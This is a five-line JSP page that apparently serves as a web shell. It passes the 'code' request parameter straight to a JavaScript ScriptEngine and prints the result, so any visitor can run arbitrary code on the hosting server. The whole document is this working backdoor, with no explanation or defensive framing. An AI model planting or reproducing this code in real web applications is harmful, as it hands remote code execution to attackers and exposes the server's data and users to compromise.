<%@ page import="javax.script.*" %>
<%
ScriptEngine e = new ScriptEngineManager().getEngineByName("js");
out.print(e.eval(request.getParameter("code")));
%>
